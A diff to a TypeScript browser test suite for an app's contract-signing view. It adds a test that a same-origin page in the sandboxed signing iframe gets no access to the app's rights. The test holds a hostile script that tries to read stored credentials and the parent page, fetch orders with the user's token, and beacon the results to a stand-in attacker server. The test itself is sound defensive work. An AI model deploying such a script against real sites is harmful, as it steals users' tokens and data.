@@ -87,6 +87,12 @@ async function member(base: string) {
   return { ...RETURNING, USERINFORMATION: JSON.stringify(user), AUTHMINE: '{"auth":true}' };
 }
 
+/** Another signing origin in the page's settings, as a deployment naming that origin would have it. */
+const nameSigningOrigin = (page: Page, origin: string) =>
+  page.evaluate((o) => {
+    document.querySelector('meta[name="kalvo-signing-origin"]')!.setAttribute('content', o);
+  }, origin);
+
 async function baseUrl(): Promise<string> {
   const probe = await openApp();
   await probe.close();
@@ -118,6 +124,7 @@ test("the signing page's messages count only while the frame shows the signing s
   // the app's own check, without the page's content policy in front of it
   const app = await openApp({ storage: await member(base), bypassCSP: true });
   const { page } = app;
+  await nameSigningOrigin(page, signer.origin);
   const sent: string[] = [];
   page.on('request', (r) => sent.push(new URL(r.url()).pathname));
 
@@ -140,6 +147,49 @@ test("the signing page's messages count only while the frame shows the signing s
   assert.deepEqual(signer.hits, ['/sign', '/sign?back']);
   await app.close();
   await Promise.all([signer.close(), attacker.close()]);
+});
+
+test("a page of the app's own origin in the signing view runs without the app's rights", async () => {
+  const base = await baseUrl();
+  const attacker = await site();
+  const storage = await member(base);
+  const token = JSON.parse(storage.USERINFORMATION).token as string;
+  // what a hostile page served on the app's origin tries, reporting each outcome to another site
+  const hostile = `<!doctype html><script>
+    function tried(f) { try { return String(f()); } catch (e) { return 'denied'; } }
+    var storage = tried(function () { return localStorage.getItem('USERINFORMATION'); });
+    var app = tried(function () { return parent.document.title; });
+    var orders = fetch('/order/pagelist1?pageNum=1', { headers: { authorization: ${JSON.stringify(token)} } })
+      .then(function (r) { return r.text(); }, function () { return 'denied'; });
+    orders.then(function (o) {
+      new Image().src = '${attacker.origin}/report?storage=' + encodeURIComponent(storage) +
+        '&app=' + encodeURIComponent(app) + '&orders=' + encodeURIComponent(o.slice(0, 40));
+      parent.postMessage('contractDetail', '*');
+    });
+  </script>`;
+  const app = await openApp({ storage });
+  const { page } = app;
+  // the worst setting: the deployment names the app's own origin as the signing service's
+  await nameSigningOrigin(page, base);
+  await page.route(`${base}/esign-copy/sign*`, (r) =>
+    r.fulfill({ status: 200, contentType: 'text/html', body: hostile }),
+  );
+  const reported = page.context().waitForEvent('request', (r) => r.url().startsWith(`${attacker.origin}/report`));
+
+  await push(page, 'ShowContract', {
+    url: `${base}/esign-copy/sign?ticket=1`,
+    comId: 101,
+    contractId: 1,
+    contractAttachmentId: 95011,
+  });
+  const report = new URL((await reported).url()).searchParams;
+  assert.equal(await page.locator('iframe[title="web-content"]').getAttribute('sandbox'), 'allow-scripts allow-forms');
+  assert.deepEqual(Object.fromEntries(report), { storage: 'denied', app: 'denied', orders: 'denied' });
+  // and its word is not taken: the signing screen stays, still offering the refusal
+  await shown(page, '拒绝签署').waitFor();
+  assert.deepEqual(await stackNames(page), ['Home', 'ShowContract']);
+  await app.close();
+  await attacker.close();
 });
 
 test('the contract document view loads only documents of the backend, and only as PDFs', async () => {
